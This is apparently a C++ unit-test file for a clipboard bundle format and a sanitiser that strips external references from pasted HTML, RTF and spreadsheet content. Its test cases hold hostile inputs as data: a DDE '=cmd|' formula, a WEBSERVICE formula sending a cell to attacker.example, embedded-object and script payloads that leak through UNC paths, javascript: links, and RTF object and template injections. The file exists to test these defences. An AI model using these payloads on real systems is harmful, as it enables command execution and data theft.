// The clipboard bundle: its file form, the decode errors, and the filter that
// keeps file, network and embedded-object references away from the clipboard.

#include "engine/clipboard/bundle/bundle.hpp"

#include <gtest/gtest.h>

#include "engine/clipboard/formats.hpp"
#include "engine/clipboard/support/dib.hpp"
#include "engine/core/little_endian.hpp"

namespace velmora::clipboard::bundle {
namespace {

Bytes record(std::uint8_t type, std::string_view content) {
    Bytes out(5 + content.size());
    out[0] = type;
    put_le<std::uint32_t>(out.data() + 1, static_cast<std::uint32_t>(content.size()));
    std::copy(content.begin(), content.end(), out.begin() + 5);
    return out;
}

Bytes bundle_of(std::initializer_list<Bytes> records) {
    Bytes out(kMagic.begin(), kMagic.end());
    for (const auto& r : records) out.insert(out.end(), r.begin(), r.end());
    return out;
}

TEST(ClipboardBundle, EncodingWritesOneRecordPerFieldInTypeOrderAndDecodingGivesThemBack) {
    const ClipboardContents in{.text = "hello", .html = "<b>b</b>", .rtf = "{\\rtf1 r}", .spreadsheet = "<Cell/>",
                               .picture = test::make_dib({})};
    auto bytes = encode(in);
    ASSERT_TRUE(bytes);
    EXPECT_EQ(*bytes, bundle_of({record(1, "hello"), record(2, "<b>b</b>"), record(3, "{\\rtf1 r}"), record(4, "<Cell/>"),
                                 record(5, std::string_view(reinterpret_cast<const char*>(in.picture->data()),
                                                            in.picture->size()))}));
    ClipboardContents filtered = in;
    filtered.picture = normalize_dib(*in.picture)->dib;
    EXPECT_EQ(decode(*bytes).value(), filtered);
    EXPECT_EQ(encode({}).value(), Bytes(kMagic.begin(), kMagic.end()));
    EXPECT_EQ(encode({.picture = Bytes(kMaxBundleBytes - 13 + 1, 0)}).error().message(),
              "What is on the clipboard is over 64 MB");
    EXPECT_TRUE(encode({.picture = Bytes(kMaxBundleBytes - 13, 0)}));
}

TEST(ClipboardBundle, DecodeErrors) {
    Bytes wrong_magic = bundle_of({record(1, "x")});
    wrong_magic[6] = '2';
    Bytes too_long = bundle_of({});
    too_long.resize(kMaxBundleBytes + 1);
    Bytes one_past = bundle_of({record(1, "abc")});
    one_past.pop_back();
    Bytes stray = bundle_of({record(1, "abc")});
    stray.insert(stray.end(), {1, 0, 0});
    struct Case {
        const char* what;
        Bytes bytes;
        std::string message;
    } cases[] = {
        {"7 bytes", Bytes(kMagic.begin(), kMagic.end() - 1), "Not a Velmora clipboard"},
        {"a wrong magic", wrong_magic, "Not a Velmora clipboard"},
        {"over 64 MiB", too_long, "Not a Velmora clipboard"},
        {"a length one byte past the end", one_past, "Truncated clipboard"},
        {"3 stray bytes", stray, "Truncated clipboard"},
        {"RTF that is not UTF-8", bundle_of({record(1, "ok"), record(3, "{\\rtf1 \xC3(}")}), "Clipboard text is not UTF-8"},
        {"text twice", bundle_of({record(1, "a"), record(1, "b")}), "A clipboard format appears twice"},
        {"a picture twice", bundle_of({record(5, "p"), record(5, "q")}), "A clipboard format appears twice"},
        {"the magic alone", bundle_of({}), "Nothing on that clipboard can be pasted here"},
        {"only text with NUL", bundle_of({record(1, std::string_view("a\0b", 3))}),
         "Nothing on that clipboard can be pasted here"},
        {"only a refused picture", bundle_of({record(5, "short")}), "Nothing on that clipboard can be pasted here"},
    };
    for (const auto& c : cases) {
        auto got = decode(c.bytes);
        ASSERT_FALSE(got) << c.what;
        EXPECT_EQ(got.error().message(), c.message) << c.what;
    }
    EXPECT_TRUE(decode(wrong_magic).error().cause() == nullptr);
    EXPECT_NE(decode(bundle_of({record(2, "\xFF")})).error().cause(), nullptr) << "the UTF-8 error keeps its cause";
}

TEST(ClipboardBundle, UnknownRecordsAreSkippedAndRefusedFieldsDropAlone) {
    auto got = decode(bundle_of({record(1, "a"), record(9, "whatever"), record(3, "not rtf"), record(2, "<i>x</i>")}));
    ASSERT_TRUE(got);
    EXPECT_EQ(got->text, "a");
    EXPECT_EQ(got->html, "<i>x</i>");
    EXPECT_FALSE(got->rtf);
    auto empty_text = decode(bundle_of({record(1, "")}));
    ASSERT_TRUE(empty_text);
    EXPECT_EQ(empty_text->text, "");
    EXPECT_EQ(describe_contents(*empty_text), "text (0 characters)");
}

TEST(ClipboardBundle, PicturesComeOutNormalisedOrNotAtAll) {
    const Bytes big_header = test::make_dib({.header = 108});
    auto filtered = filter_contents({.picture = big_header});
    ASSERT_TRUE(filtered.picture);
    EXPECT_EQ(get_le<std::uint32_t>(filtered.picture->data()), 40u);
    EXPECT_FALSE(filter_contents({.picture = test::make_dib({.bits = 8, .compression = 1})}).picture);
}

// ---- the markup sanitiser, one group of cases per rule

struct Markup {
    const char* what;
    std::string in;
    std::optional<std::string> out;  // nothing: the field is dropped
};

void expect_markup(std::initializer_list<Markup> cases) {
    for (const auto& c : cases) EXPECT_EQ(sanitize_markup(c.in), c.out) << c.what << ": " << c.in;
}

TEST(ClipboardSanitizer, WebLinksStayAndFileAndNetworkReferencesAreRewritten) {
    expect_markup({
        {"http link", "<a href=\"http://example.com/a\">x</a>", "<a href=\"http://example.com/a\">x</a>"},
        {"https link in capitals", "<a href=\"HTTPS://example.com/\">", "<a href=\"HTTPS://example.com/\">"},
        {"scheme-relative", "<img src=\"//evil.example/x.png\">", "<img src=\"about:blocked-evil.example/x.png\">"},
        {"UNC with backslashes", "<a href=\"\\\\server\\share\\f.doc\">", "<a href=\"about:blocked-server/share/f.doc\">"},
        {"mixed slashes with white space", "<a href=\"/\t\n/host/p\">", "<a href=\"about:blocked-host/p\">"},
        {"file URL", "<a href=\"file:///C:/secret.txt\">", "<a href=\"about:blocked-///C:/secret.txt\">"},
        {"file scheme in a longer word", "xprofile:abc", "xproabout:blocked-abc"},
        {"a space breaks the file scheme", "<a href=\"F\ti\nL\re :x\">", "<a href=\"F\ti\nL\re :x\">"},
        {"file scheme split by TAB, LF and CR", "<a href=\"F\ti\nL\re:x y\">", "<a href=\"about:blocked-x y\">"},
        {"the path copy stops at other bytes", "//a.b-c_d$e%f@g~h\xC3\xA9/i?q", "about:blocked-a.b-c_d$e%f@g~h\xC3\xA9/i?q"},
        {"the rest of the document stays", "<p>a</p><img src=//x><p>b</p>", "<p>a</p><img src=about:blocked-x><p>b</p>"},
        {"a single slash stays", "<br/>a/b", "<br/>a/b"},
        {"third slash after http", "http:///x", "http:/about:blocked-x"},
    });
}

TEST(ClipboardSanitizer, ReferencesAreDecodedInUpToFourPasses) {
    expect_markup({
        {"two numeric slashes", "<img src=\"&#47;&#x2F;server/a\">", "<img src=\"about:blocked-server/a\">"},
        {"named references", "<a href=\"&sol;&SOL;h\">", "<a href=\"about:blocked-h\">"},
        {"colon by name makes a file scheme", "file&colon;x", "about:blocked-x"},
        {"leading zeros and no semicolon", "&#00047&#x00002f;h", "about:blocked-h"},
        {"excluded values stay references", "&#60;&#38;&#34;&#39;&#62;", "&#60;&#38;&#34;&#39;&#62;"},
        {"leading zeros do not count as digits", "&#00000047;", "/"},
        {"too many digits", "&#12345678;", "&#12345678;"},
        {"an encoded ampersand is never decoded", "&#38;#47;&#38;#47;h", "&#38;#47;&#38;#47;h"},
        {"amp decoded then slash", "&amp;#47;", "&amp;#47;"},
        {"three passes: &#x26; is kept, so nested amps never build", "&#x26;#x26;#47;", "&#x26;#x26;#47;"},
        {"two passes through &sol", "&#38;sol;", "&#38;sol;"},
        {"a second pass that settles", "&#x26#x2f;", "&#x26#x2f;"},
        {"two passes", "&&#35;47;/h", "about:blocked-h"},
        {"three passes", "&&&#35;35;47;", "/"},
        {"a fourth pass that still changes the text", "&&&&#35;35;35;47;", std::nullopt},
    });
}

TEST(ClipboardSanitizer, SlashLookAlikesAreRefusedInEveryForm) {
    expect_markup({
        {"U+2215 as a character", "a\xE2\x88\x95" "b", std::nullopt},
        {"U+FF3C as a character", "\xEF\xBC\xBC", std::nullopt},
        {"U+2044 by decimal reference", "&#8260;", std::nullopt},
        {"U+2215 by hexadecimal reference", "&#x2215;", std::nullopt},
        {"U+29F5 with leading zeros", "&#x00029f5", std::nullopt},
        {"&frasl;", "a&frasl;b", std::nullopt},
        {"&SetMinus; in capitals", "&SetMinus;", std::nullopt},
        {"&backslash;", "&backslash;", std::nullopt},
        {"&smallsetminus;", "&smallsetminus;", std::nullopt},
        {"&setmn;", "&setmn;", std::nullopt},
        {"&ssetmn;", "&ssetmn;", std::nullopt},
        {"a backslash escape of U+FE68", "\\fe68 ", std::nullopt},
        {"a backslash escape of U+FF0F", "\\00ff0f", std::nullopt},
        {"a backslash escape of U+29F8", "\\29F8", std::nullopt},
        {"U+29F9 as a character", "\xE2\xA7\xB9", std::nullopt},
        {"U+2216 as a character", "\xE2\x88\x96", std::nullopt},
        {"a harmless neighbour, U+2217", "\xE2\x88\x97", "\xE2\x88\x97"},
        {"a reference to a harmless neighbour", "&#x2217;", "&#x2217;"},
    });
}

TEST(ClipboardSanitizer, BackslashEscapesControlBytesAndEncodedBackslashes) {
    expect_markup({
        {"escape of the slash", "a\\2f b", std::nullopt},
        {"escape of the colon", "a\\3a b", std::nullopt},
        {"escape of a non-ASCII character", "content:\"\\e9\"", "content:\"\\e9\""},
        {"six digits of a valid character", "\\01F600", "\\01F600"},
        {"a value that is no character passes", "\\FFFFFF", "\\FFFFFF"},
        {"escaped punctuation", "\\\"\\!\\#\\{\\}\\~\\ x", "\\\"\\!\\#\\{\\}\\~\\ x"},
        {"a Windows path in text", "C:\\Users\\x", std::nullopt},
        {"a backslash before a lower-case letter G to Z", "\\z", std::nullopt},
        {"a backslash at the end", "x\\", std::nullopt},
        {"a backslash before a colon", "\\:", std::nullopt},
        {"a backslash before non-ASCII", "\\\xC3\xA9", std::nullopt},
        {"BEL", "a\x07" "b", std::nullopt},
        {"DEL", "a\x7F", std::nullopt},
        {"NUL", std::string("a\0b", 3), std::nullopt},
        {"TAB, LF, FF and CR pass", "a\tb\nc\fd\re", "a\tb\nc\fd\re"},
        {"%5c", "http:%5C%5Cserver", std::nullopt},
        {"not UTF-8", "a\xFF", std::nullopt},
    });
}

TEST(ClipboardSanitizer, ActiveElementsAndAttributesAreRemovedAndTheRestStays) {
    expect_markup({
        {"embedded object with its content", "<p>a</p><object data=\"http://attacker.example/x.bin\" type=\"application/x-oleobject\"><param name=x></object><p>b</p>",
         "<p>a</p> <p>b</p>"},
        {"embed and iframe", "<embed src=\"http://attacker.example/x\"><iframe src=\"https://attacker.example/\"></iframe>b", "  b"},
        {"script building //host", "a<script>new Image().src='/'+'/files.corp/x.png'</script>b", "a b"},
        {"script in capitals with a prefix", "<html:SCRIPT type=\"text/javascript\">x</Script >y", " y"},
        {"applet, frameset and frame", "<applet code=x></applet><frameset><frame src=x></frameset>z", "  z"},
        {"an unclosed script takes the rest", "a<script>x<p>y", "a "},
        {"a script ends at its first end tag", "<script>'<script>'</script>b", " b"},
        {"nested objects", "<object><object></object>x</object>y", " y"},
        {"a stray end tag", "a</iframe>b", "a b"},
        {"the halves of a name do not join", "<scr<script></script>ipt>", "<scr> ipt>"},
        {"what follows a removed element is no attribute of a tag cut short",
         "<scr<script></script>param onara=x>", "<scr> param onara=x>"},
        {"an element of a similar name stays", "<scripts>x</scripts><objective/>", "<scripts>x</scripts><objective/>"},
        {"event handler", "<img src=x onerror=\"this.src='/'+'/files.corp/x'\">", "<img src=x >"},
        {"event handler in capitals, and what follows it in the tag", "<body ONLOAD=go() class=a>", "<body >"},
        {"event handler behind a slash", "<img/onerror=x>", "<img >"},
        {"event handler behind a backslash that the path copy turns into a slash", "<img \\\\a\\onerror=x>",
         "<img about:blocked-a >"},
        {"an attribute that holds a tag", "<img alt=y title=\"<script>\">", "<img alt=y >"},
        {"an attribute that holds any tag", "<p title='<b onclick=x>'>t</p>", "<p >t</p>"},
        {"an attribute that holds a lone angle bracket", "<p title=\"a < b\">t</p>", "<p title=\"a < b\">t</p>"},
        {"javascript link", "<a href=\"javascript:alert(1)\">", "<a href=\"about:blocked-alert(1)\">"},
        {"vbscript in mixed case", "<a href=\"VBScript:x\">", "<a href=\"about:blocked-x\">"},
        {"javascript split by a TAB", "<a href=\"java\tscript:x\">", "<a href=\"about:blocked-x\">"},
        {"local path with hexadecimal folder names", "<img src=\"D:\\backup\\data.png\">", std::nullopt},
        {"local path with forward slashes", "<img src=\"C:/Users/Public/x.png\">", "<img src=\"about:blocked-C/Users/Public/x.png\">"},
        {"a drive letter in lower case in text", "see c:/temp", "see about:blocked-c/temp"},
        {"a longer scheme is no drive", "note:/x <a href=\"http://h/a\">", "note:/x <a href=\"http://h/a\">"},
        {"a colon behind a number", "12:/30", "12:/30"},
    });
}

TEST(ClipboardFilter, SpreadsheetFormulasThatReachOutsideAreRemoved) {
    const std::string head = "<Workbook xmlns:ss=\"urn:schemas-microsoft-com:office:spreadsheet\"><Table><Row>";
    const std::string tail = "</Row></Table></Workbook>";
    const struct {
        const char* what;
        std::string cell;
        std::optional<std::string> out;
    } cases[] = {
        {"DDE formula", "<Cell ss:Formula=\"=cmd|' /C calc'!A0\"><Data ss:Type=\"Number\">0</Data></Cell>",
         "<Cell ><Data ss:Type=\"Number\">0</Data></Cell>"},
        {"DDE bar by reference", "<Cell ss:Formula=\"=cmd&#124;'x'!A0\"/>", "<Cell />"},
        {"formula sending a cell out",
         "<Cell ss:Formula=\"=WEBSERVICE(&quot;http://attacker.example/?&quot;&amp;R1C2)\"><Data ss:Type=\"String\">x</Data></Cell>",
         "<Cell ><Data ss:Type=\"String\">x</Data></Cell>"},
        {"a prefixed function with a space", "<Cell ss:Formula=\"=_xlfn.webservice (R1C1)\"/>", "<Cell />"},
        {"a real-time data server", "<Cell ss:StyleID=\"s1\" x:Formula='=RTD(\"a\",,\"b\")'/>", "<Cell ss:StyleID=\"s1\" />"},
        {"a formula of the sheet stays", "<Cell ss:Formula=\"=SUM(R1C1:R2C1)\"/>", "<Cell ss:Formula=\"=SUM(R1C1:R2C1)\"/>"},
        {"names that only contain a function's", "<Cell ss:Formula=\"=RECALL(1)+IMAGES\"/>",
         "<Cell ss:Formula=\"=RECALL(1)+IMAGES\"/>"},
        {"link to a local file", "<Cell ss:HRef=\"D:\\backup\\data.xls\"><Data ss:Type=\"String\">open</Data></Cell>",
         std::nullopt},
        {"link to a local file with slashes", "<Cell ss:HRef=\"C:/data.xls\"/>", "<Cell ss:HRef=\"about:blocked-C/data.xls\"/>"},
    };
    for (const auto& c : cases) {
        const auto out = filter_contents({.spreadsheet = head + c.cell + tail}).spreadsheet;
        EXPECT_EQ(out, c.out ? std::optional<std::string>(head + *c.out + tail) : std::nullopt) << c.what;
    }
}

TEST(ClipboardFilter, SpreadsheetsLoseDeclarationsAndPassTheSanitiser) {
    EXPECT_FALSE(filter_contents({.spreadsheet = "<!DOCTYPE x><Workbook/>"}).spreadsheet);
    EXPECT_FALSE(filter_contents({.spreadsheet = "<!Entity x SYSTEM 'y'>"}).spreadsheet);
    EXPECT_EQ(filter_contents({.spreadsheet = "<Cell href=\"//h/x\"/>"}).spreadsheet, "<Cell href=\"about:blocked-h/x\"/>");
    EXPECT_FALSE(filter_contents({.spreadsheet = "&frasl;"}).spreadsheet);
    EXPECT_FALSE(filter_contents({.text = std::string("a\0", 2)}).text);
    EXPECT_EQ(filter_contents({.text = "file://x \\\\y"}).text, "file://x \\\\y") << "plain text is only held to NUL";
}

TEST(ClipboardFilter, RtfRules) {
    struct Case {
        const char* what;
        std::string rtf;
        bool kept;
    } cases[] = {
        {"plain", "{\\rtf1\\ansi hello}", true},
        {"start in capitals", "{\\RTF1 hello}", true},
        {"no rtf start", "{\\rtx1 hello}", false},
        {"only the start", "{\\rt", false},
        {"NUL", std::string("{\\rtf1 \0}", 9), false},
        {"a look-alike", "{\\rtf1 a\xEF\xBC\x8F" "b}", false},
        {"\\object", "{\\rtf1 {\\object\\objemb x}}", false},
        {"\\OBJDATA in capitals", "{\\rtf1 \\OBJDATA 01}", false},
        {"includepicture field word", "{\\rtf1 INCLUDEPICTURE x}", false},
        {"\\field", "{\\rtf1 {\\field{\\*\\fldinst HYPERLINK}}}", false},
        {"ddeauto", "{\\rtf1 DDEAUTO c}", false},
        {"file:", "{\\rtf1 File:x}", false},
        {"four backslashes", "{\\rtf1 \\\\\\\\server}", false},
        {"one escaped backslash", "{\\rtf1 a\\\\b}", false},
        {"a UNC path split by a control word", "{\\rtf1{\\sv \\\\\\v0 \\\\files.corp\\\\s\\\\x.png}}", false},
        {"pibname", "{\\rtf1{\\sp{\\sn pibName}{\\sv x.png}}}", false},
        {"a fill picture named by fillBlipName", "{\\rtf1{\\sp{\\sn fillBlipName}{\\sv C:x.jpg}}}", false},
        {"a shape without a picture file", "{\\rtf1{\\sp{\\sn fillType}{\\sv 3}}}", true},
        {"\\'5c", "{\\rtf1 \\'5cserver}", false},
        {"\\'2F", "{\\rtf1 \\'2F}", false},
        {"\\'3a", "{\\rtf1 c\\'3a}", false},
        {"\\template", "{\\rtf1 {\\*\\template x.dot}}", false},
        {"http link", "{\\rtf1 http://example.com/a}", true},
        {"https link", "{\\rtf1 HTTPS://example.com}", true},
        {"two slashes elsewhere", "{\\rtf1 //server}", false},
        {"three slashes after http", "{\\rtf1 http:///x}", false},
        {"\\u of a slash, 47", "{\\rtf1 \\u47?}", false},
        {"\\u of -65489, the slash modulo 65536", "{\\rtf1 \\u-65489?}", false},
        {"\\u of a colon", "{\\rtf1 \\u58?}", false},
        {"\\u of a backslash", "{\\rtf1 \\u92?}", false},
        {"\\u of U+2215", "{\\rtf1 \\u8725?}", false},
        {"\\u of the euro, 8364", "{\\rtf1 \\u8364?}", true},
        {"\\u with seven digits", "{\\rtf1 \\u0008364?}", false},
        {"\\u of a surrogate", "{\\rtf1 \\u-10179?\\u-8704?}", true},
        {"\\uc control word without digits", "{\\rtf1 \\uc1\\ul x}", true},
        {"\\U in capitals counts", "{\\rtf1 \\U47?}", false},
    };
    for (const auto& c : cases) EXPECT_EQ(filter_contents({.rtf = c.rtf}).rtf.has_value(), c.kept) << c.what;
}

TEST(ClipboardBundle, NamesSummaryAndPatternHelpers) {
    EXPECT_EQ(file_name(1'700'000'000, 42), "Velmora clipboard 1700000000-42.vlclip");
    EXPECT_TRUE(is_bundle_file_name(file_name(0, 0)));
    EXPECT_TRUE(is_bundle_file_name("Velmora clipboard 1-2.VLCLIP"));
    EXPECT_FALSE(is_bundle_file_name("velmora clipboard 1-2.vlclip"));
    EXPECT_EQ(describe_contents({.text = "h\xC3\xA9", .html = "x", .rtf = "y", .spreadsheet = "z", .picture = Bytes(1025, 0)}),
              "text (2 characters), formatting, spreadsheet cells, a picture (2 KB)");
    EXPECT_EQ(describe_contents({}), "");
    EXPECT_TRUE(contains_ignore_case("a<!DocType", "<!doctype"));
    EXPECT_FALSE(contains_ignore_case("<!doc", "<!doctype"));
    EXPECT_TRUE(contains_any_ignore_case({"x", "&FRASL;"}, "&frasl;"));
    EXPECT_EQ(decode_entities("&Bsol;&TAB;&NewLine;&bsol"), "\\\t\n&bsol");
}

}  // namespace
}  // namespace velmora::clipboard::bundle
